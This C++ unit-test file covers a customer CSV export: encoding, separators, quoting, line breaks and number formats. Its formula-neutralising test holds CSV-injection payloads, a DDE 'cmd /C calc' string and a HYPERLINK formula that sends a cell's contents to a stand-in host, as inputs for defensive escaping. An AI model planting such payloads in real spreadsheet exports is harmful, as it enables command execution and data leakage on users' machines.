/*
 * Tests ExportCsv, which runs a query and writes its rows to a UTF-8 file with a byte order mark.
 * Fields are separated by semicolons, and each line ends with an extra semicolon and CR LF. A
 * field is quoted when it holds a separator, a quote, a lone line break or a decimal comma. CR LF
 * inside a text becomes a blank. Text that a spreadsheet would run as a formula gets a leading
 * apostrophe. readCells parses the output the way a spreadsheet import would, to check that cells
 * keep their columns. WriteTextFile is checked on its own.
 */
#include "data/CustomerExport.h"
#include "BackupFixtures.h"

#include <QDir>

using namespace tbn;
using test::sql;

namespace {

class CustomerExport : public ::testing::Test
{
protected:
    // Four customers in the order Adler, Bauer, Müller, Zimmermann by last name, the order the
    // export shows. Bauer's group 9 has no row, so his GroupName is empty while GroupFX still
    // reads 9.
    CustomerExport()
    {
        // The semicolon in 'Firma; Kunden' forces that GroupName to be quoted.
        sql("INSERT INTO tbl_Groups (GroupID, GroupName) VALUES (1, 'Stammgäste'), (2, 'Firma; Kunden')");
        // Zimmermann without a group, Bauer with a group that is gone
        sql("INSERT INTO tbl_Clients (ClientID, SalutationFX, GroupFX, LastName, FirstName, Firm, City, Comments, "
            "Created) VALUES "
            "(1, 1, 1, 'Müller', 'Hans', 'Gasthaus \"Zur Post\"', 'Köln', 'erste Zeile' || char(13, 10) || "
            "'zweite; dritte', '2026-12-01 00:00:00'),"
            "(2, 2, NULL, 'Zimmermann', 'Eva', NULL, 'Bonn', 'nur LF' || char(10) || 'bleibt', "
            "'2026-12-24 18:30:00'),"
            "(3, 1, 9, 'Bauer', 'Jo', NULL, NULL, NULL, NULL),"
            "(4, 2, 2, 'Adler', NULL, 'A & B', 'Berlin', NULL, '1899-12-30 09:05:00')");
    }
    QString target() const { return folder.path("Export/Kunden.csv"); }
    // Adler's comment, bound as it stands.
    void setAdlersComment(const QString& text) const
    {
        // The text is bound, not built into the SQL, so quotes, tabs and line breaks reach the
        // column as written.
        Statement st = globals().DBConnection.prepare(
            QStringLiteral("UPDATE tbl_Clients SET Comments=?1 WHERE ClientID=4"), QString());
        st.bind(1, Variant(text));
        st.run();
    }

    test::TempProgramFolder folder;
};

// The byte order mark of UTF-8 that opens every export.
const QByteArray kBom = "\xEF\xBB\xBF";
// The header lists the query's columns, tbl_Clients' fields and then GroupName, each followed by
// ';' as every data line is.
const QByteArray kHeader = "ClientID;SalutationFX;GroupFX;LastName;FirstName;Firm;Address;ZIP;City;Country;Phone;"
                           "Mobile;Fax;Email;Comments;ClientNo;Created;MutDate;MutUser;GroupName;\r\n";

} // namespace

TEST_F(CustomerExport, WritesEveryCustomerWithQuotingWhereNeeded)
{
    QDir().mkpath(folder.path("Export"));
    // Starts from a non-empty value, so the test proves that a successful export clears the error
    // text.
    QString error = "vorher";
    EXPECT_EQ(ExportCsv(CustomerExportSql(), target(), error), 0);
    EXPECT_EQ(error, "");
    // The Created values show how dates are formatted. A time on 1899-12-30 gives only the time,
    // 09:05:00. A midnight gives only the date. Anything else gives both. Müller's CR LF became a
    // blank, and his quotes are doubled inside the quoted Firm field.
    EXPECT_EQ(test::readBytes(target()),
              kBom + kHeader +
                  "4;2;2;Adler;;A & B;;;Berlin;;;;;;;;09:05:00;;;\"Firma; Kunden\";\r\n"
                  "3;1;9;Bauer;Jo;;;;;;;;;;;;;;;;\r\n"
                  "1;1;1;M\xc3\xbcller;Hans;\"Gasthaus \"\"Zur Post\"\"\";;;K\xc3\xb6ln;;;;;;"
                  "\"erste Zeile zweite; dritte\";;01.12.2026;;;Stammg\xc3\xa4ste;\r\n"
                  "2;2;;Zimmermann;Eva;;;;Bonn;;;;;;\"nur LF\nbleibt\";;24.12.2026 18:30:00;;;;\r\n");
    // Only the target file exists afterwards, with no temporary file beside it.
    EXPECT_EQ(QDir(folder.path("Export")).entryList(QDir::Files), QStringList{"Kunden.csv"});
}

// Unlike the backup, the export is UTF-8, so letters outside Windows-1252 and the emoji are
// written as they are.
TEST_F(CustomerExport, LettersThatWindows1252LacksArriveWhole)
{
    sql("INSERT INTO tbl_Clients (ClientID, GroupFX, LastName, FirstName, City, Comments) VALUES "
        "(5, 1, 'Şahin', 'Łukasz', 'Gdańsk', 'Grüße € „gern“ 😀')");
    QString error;
    ASSERT_EQ(ExportCsv("SELECT LastName, FirstName, City, Comments FROM tbl_Clients WHERE ClientID=5",
                        folder.path("k.csv"), error),
              0);
    EXPECT_EQ(
        test::readBytes(folder.path("k.csv")),
        kBom +
            QStringLiteral("LastName;FirstName;City;Comments;\r\nŞahin;Łukasz;Gdańsk;Grüße € „gern“ 😀;\r\n").toUtf8());
}

TEST_F(CustomerExport, AValueWithALoneLineBreakIsQuotedSoTheRowStaysOneLine)
{
    struct Case
    {
        const char* comment; // as SQL
        QByteArray line;
    };
    // Only the pair CR LF becomes a blank. A lone CR or LF, or LF CR, stays and forces quotes. In
    // CR CR LF, the pair is replaced and the leftover CR keeps the quotes.
    const Case cases[] = {
        {"'nur LF' || char(10) || 'bleibt'", "\"nur LF\nbleibt\";\r\n"},
        {"'nur CR' || char(13) || 'bleibt'", "\"nur CR\rbleibt\";\r\n"},
        {"'LF CR' || char(10, 13) || 'x'", "\"LF CR\n\rx\";\r\n"},
        {"'CR CR LF' || char(13, 13, 10) || 'x'", "\"CR CR LF\r x\";\r\n"},
        {"'\"Zitat\"' || char(10)", "\"\"\"Zitat\"\"\n\";\r\n"},
        {"'CR LF' || char(13, 10) || 'wird Leerzeichen'", "CR LF wird Leerzeichen;\r\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.comment);
        sql(QString("UPDATE tbl_Clients SET Comments=%1 WHERE ClientID=4").arg(c.comment));
        QString error;
        ASSERT_EQ(ExportCsv("SELECT Comments FROM tbl_Clients WHERE ClientID=4", folder.path("c.csv"), error), 0);
        EXPECT_EQ(test::readBytes(folder.path("c.csv")), kBom + "Comments;\r\n" + c.line);
    }
}

namespace {

// The cells of an export as a spreadsheet's text import reads them with its usual separators all on: a field
// ends at ";", "," or a tab outside double quotes, a line at CR LF outside them; a quoted field keeps what is
// between its quotes, a doubled quote being one. The byte order mark is dropped.
QList<QStringList> readCells(const QByteArray& file)
{
    // The byte order mark is dropped before decoding, so the first header cell does not begin with
    // it.
    const QString text = QString::fromUtf8(file.startsWith(kBom) ? file.mid(kBom.size()) : file);
    QList<QStringList> rows;
    QStringList row;
    QString cell;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c != QLatin1Char('"'))
                cell += c;
            else if (i + 1 < text.size() && text[i + 1] == QLatin1Char('"'))
                cell += text[++i];
            else
                quoted = false;
        } else if (c == QLatin1Char('"') && cell.isEmpty()) {
            // A quote opens a quoted field only at the start of a cell. Anywhere else it is kept
            // as a character, as in the written apostrophe cases.
            quoted = true;
        } else if (c == QLatin1Char(';') || c == QLatin1Char(',') || c == QLatin1Char('\t')) {
            row << cell;
            cell.clear();
        } else if (c == QLatin1Char('\r') && i + 1 < text.size() && text[i + 1] == QLatin1Char('\n')) {
            // CR LF outside quotes ends the row after adding its last cell. After the export's
            // trailing ';' that last cell is empty, hence the "" in the expected rows.
            rows << (row << cell);
            row.clear();
            cell.clear();
            ++i;
        } else {
            cell += c;
        }
    }
    // Keeps a last row that has no closing CR LF.
    if (!row.isEmpty() || !cell.isEmpty()) rows << (row << cell);
    return rows;
}

} // namespace

TEST_F(CustomerExport, ACommaOrATabInATextStaysInsideItsCellForEveryUsualSeparator)
{
    struct Case
    {
        QString comment;
        QByteArray line; // the line as written, UTF-8
        QString cell;    // the cell as a spreadsheet reads it
    };
    // A comma or tab inside a text forces quotes. An apostrophe is added only when a tab or blanks
    // come before the formula at the very start, not when the formula follows other text as in
    // "a\t=1+1". "-12,50" is quoted for its comma.
    const Case cases[] = {
        {"Fensterplatz, Kinderstuhl", "\"Fensterplatz, Kinderstuhl\";\r\n", "Fensterplatz, Kinderstuhl"},
        {"Fensterplatz\tKinderstuhl", "\"Fensterplatz\tKinderstuhl\";\r\n", "Fensterplatz\tKinderstuhl"},
        {"a,=1+1", "\"a,=1+1\";\r\n", "a,=1+1"},
        {"a\t=1+1", "\"a\t=1+1\";\r\n", "a\t=1+1"},
        {"\t=1+1", "\"'\t=1+1\";\r\n", "'\t=1+1"},
        {" \t=1+1", "\"' \t=1+1\";\r\n", "' \t=1+1"},
        {"=SUMME(1,2)", "\"'=SUMME(1,2)\";\r\n", "'=SUMME(1,2)"},
        {"-12,50", "\"-12,50\";\r\n", "-12,50"},
        {"\"Zur Post\", Köln", "\"\"\"Zur Post\"\", Köln\";\r\n", "\"Zur Post\", Köln"},
        {",", "\",\";\r\n", ","},
        {"Hauptstraße 5 Hinterhaus", "Hauptstraße 5 Hinterhaus;\r\n", "Hauptstraße 5 Hinterhaus"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.comment.toStdString());
        setAdlersComment(c.comment);
        QString error;
        ASSERT_EQ(ExportCsv("SELECT ClientID, Comments, LastName FROM tbl_Clients WHERE ClientID=4",
                            folder.path("c.csv"), error),
                  0);
        const QByteArray file = test::readBytes(folder.path("c.csv"));
        EXPECT_EQ(file.toStdString(),
                  (kBom + "ClientID;Comments;LastName;\r\n4;" + c.line.chopped(2) + "Adler;\r\n").toStdString());
        const QList<QStringList> cells = readCells(file);
        // Exactly the header and Adler's row, so no separator inside the comment split it into
        // extra rows.
        ASSERT_EQ(cells.size(), 2);
        EXPECT_EQ(cells[1], QStringList({"4", c.cell, "Adler", ""}));
    }
}

TEST_F(CustomerExport, EveryCustomerKeepsTheHeadersColumnsWhateverItsTextsHold)
{
    sql("INSERT INTO tbl_Groups (GroupID, GroupName) VALUES (3, 'Firmen, Vereine')");
    sql("INSERT INTO tbl_Clients (ClientID, GroupFX, LastName, FirstName, Firm, Address, City, Phone, Comments) "
        "VALUES (5, 3, 'Meier', 'Anna, Maria', 'Müller, Meier & Partner', 'Hauptstraße 5, Hinterhaus', "
        "'Bamberg' || char(9) || 'Süd', '+49 951 12345, -6', 'Fensterplatz, Kinderstuhl' || char(9) || '=1+1')");
    QString error;
    ASSERT_EQ(ExportCsv(CustomerExportSql(), folder.path("k.csv"), error), 0);
    const QList<QStringList> cells = readCells(test::readBytes(folder.path("k.csv")));
    // The header plus the five customers. Sorted by last name, Meier is the third data row,
    // cells[3].
    ASSERT_EQ(cells.size(), 6);
    const QStringList& header = cells[0];
    // Every row has as many cells as the header, so no comma or tab in a text shifted the columns.
    for (const QStringList& row : cells)
        EXPECT_EQ(row.size(), header.size()) << row.join('|').toStdString();
    const QStringList& meier = cells[3];
    ASSERT_EQ(meier[header.indexOf("LastName")], "Meier");
    const std::pair<const char*, QString> expected[] = {
        {"FirstName", "Anna, Maria"},
        {"Firm", "Müller, Meier & Partner"},
        {"Address", "Hauptstraße 5, Hinterhaus"},
        {"City", "Bamberg\tSüd"},
        {"Phone", "+49 951 12345, -6"},
        {"Comments", "Fensterplatz, Kinderstuhl\t=1+1"},
        {"GroupName", "Firmen, Vereine"},
    };
    for (const auto& [column, text] : expected)
        EXPECT_EQ(meier[header.indexOf(column)], text) << column;
}

TEST_F(CustomerExport, ACellThatASpreadsheetWouldRunAsAFormulaStaysText)
{
    struct Case
    {
        QString comment;
        QByteArray line; // the line as written, UTF-8
    };
    // A leading =, @, tab or CR always gets the apostrophe here. A leading + or - gets one only
    // for some texts, e.g. "+49 951 12345 (Büro)" but not "+49 951 12345" or "-". The apostrophe
    // goes before any leading blanks. Quotes are still added separately where a separator or quote
    // requires them.
    const Case cases[] = {
        {"=1+1", "'=1+1;\r\n"},
        {"=HYPERLINK(\"http://x.example/?\"&B1;\"Klick\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B1;\"\"Klick\"\")\";\r\n"},
        {"+SUMME(1;2)", "\"'+SUMME(1;2)\";\r\n"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0;\r\n"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9);\r\n"},
        {"\t=1+1", "\"'\t=1+1\";\r\n"},
        {"\r=1+1", "\"'\r=1+1\";\r\n"},
        {"+49 951 12345 (Büro)", "'+49 951 12345 (B\xc3\xbcro);\r\n"},
        {"-", "-;\r\n"},
        {"+49 951 12345", "+49 951 12345;\r\n"},
        {"-12,50", "\"-12,50\";\r\n"},
        {"-12.50", "-12.50;\r\n"},
        {"+49 (0)951/123-45", "+49 (0)951/123-45;\r\n"},
        {"- 5", "- 5;\r\n"},
        // blanks first: a spreadsheet that trims them runs the rest, so the apostrophe comes before them
        {" =1+1", "' =1+1;\r\n"},
        {"   =A1&B1&D1", "'   =A1&B1&D1;\r\n"},
        {"  @SUM(A1:A9)", "'  @SUM(A1:A9);\r\n"},
        {" \t=1+1", "\"' \t=1+1\";\r\n"},
        {" -2+3+cmd|' /C calc'!A0", "' -2+3+cmd|' /C calc'!A0;\r\n"},
        {"\r\n=1+1", "' =1+1;\r\n"}, // the CR LF became a blank
        {" =HYPERLINK(\"http://x.example\")", "\"' =HYPERLINK(\"\"http://x.example\"\")\";\r\n"},
        {" +49 951 12345", " +49 951 12345;\r\n"},
        {"  -12,50", "\"  -12,50\";\r\n"},
        // whatever begins otherwise stays as it was
        {"Preis =1+1", "Preis =1+1;\r\n"},
        {" Preis =1+1", " Preis =1+1;\r\n"},
        {"'=1+1", "'=1+1;\r\n"},
        {"   ", "   ;\r\n"},
        {"", ";\r\n"},
    };
    // CR LF is turned into a blank before the formula check, so "\r\n=1+1" ends up as "' =1+1".
    for (const Case& c : cases) {
        SCOPED_TRACE(c.comment.toStdString());
        setAdlersComment(c.comment);
        QString error;
        ASSERT_EQ(ExportCsv("SELECT Comments FROM tbl_Clients WHERE ClientID=4", folder.path("c.csv"), error), 0);
        EXPECT_EQ(test::readBytes(folder.path("c.csv")).toStdString(), (kBom + "Comments;\r\n" + c.line).toStdString());
    }
}

TEST_F(CustomerExport, NumbersAreWrittenAsNumbersAlsoWhenNegative)
{
    QString error;
    ASSERT_EQ(ExportCsv("SELECT -5 AS a, -12.5 AS b, -0.00000015 AS c, LastName FROM tbl_Clients WHERE ClientID=4",
                        folder.path("n.csv"), error),
              0);
    // Numbers are written unquoted when they have no decimal comma, like -5. "-12,5" and the
    // exponent form "-1,5E-07" are quoted because of their comma.
    EXPECT_EQ(test::readBytes(folder.path("n.csv")), kBom + "a;b;c;LastName;\r\n-5;\"-12,5\";\"-1,5E-07\";Adler;\r\n");
}

TEST_F(CustomerExport, AQueryWithoutRowsGivesTheHeaderAloneAndReplacesTheFile)
{
    // The old content is longer than the new file, so a writer that did not truncate would leave
    // text after the header.
    folder.writeFile("Export/Kunden.csv", "old content that is longer than the new one\r\n");
    QString error;
    EXPECT_EQ(ExportCsv("SELECT  tbl_Clients.*, tbl_Groups.GroupName FROM tbl_Clients LEFT JOIN tbl_Groups ON "
                        "tbl_Groups.GroupID = tbl_Clients.GroupFX WHERE ClientID=0",
                        target(), error),
              0);
    EXPECT_EQ(test::readBytes(target()), kBom + kHeader);
}

TEST_F(CustomerExport, AFailureReturnsItsNumberAndTextAndLeavesTheOldFile)
{
    folder.writeFile("Export/Kunden.csv", "old\r\n");
    QString error;
    // A failing query returns nonzero, names the table in the error text and leaves the old file
    // as it was.
    EXPECT_NE(ExportCsv("SELECT * FROM tbl_Missing", target(), error), 0);
    EXPECT_TRUE(error.contains("tbl_Missing")) << error.toStdString();
    EXPECT_EQ(test::readBytes(target()), "old\r\n");

    // A missing folder returns 76 and creates no file.
    EXPECT_EQ(ExportCsv(CustomerExportSql(), folder.path("fehlt/Kunden.csv"), error), 76); // path not found
    EXPECT_FALSE(error.isEmpty());
    EXPECT_FALSE(QFile::exists(folder.path("fehlt/Kunden.csv")));
}

TEST_F(CustomerExport, WriteTextFileReplacesOrAppendsInWindows1252)
{
    const QString path = folder.path("text.txt");
    // The last argument chooses appending over replacing, and the text is written in Windows-1252,
    // one byte per letter, including €.
    WriteTextFile(path, "Grüße\r\n", false);
    WriteTextFile(path, "€\r\n", true);
    EXPECT_EQ(test::readBytes(path), "Gr\xfc\xdf"
                                     "e\r\n\x80\r\n");
    WriteTextFile(path, "neu", false);
    EXPECT_EQ(test::readBytes(path), "neu");
    // A missing folder raises Error instead of returning a code as ExportCsv does.
    EXPECT_THROW(WriteTextFile(folder.path("fehlt/text.txt"), "x", false), Error);
}
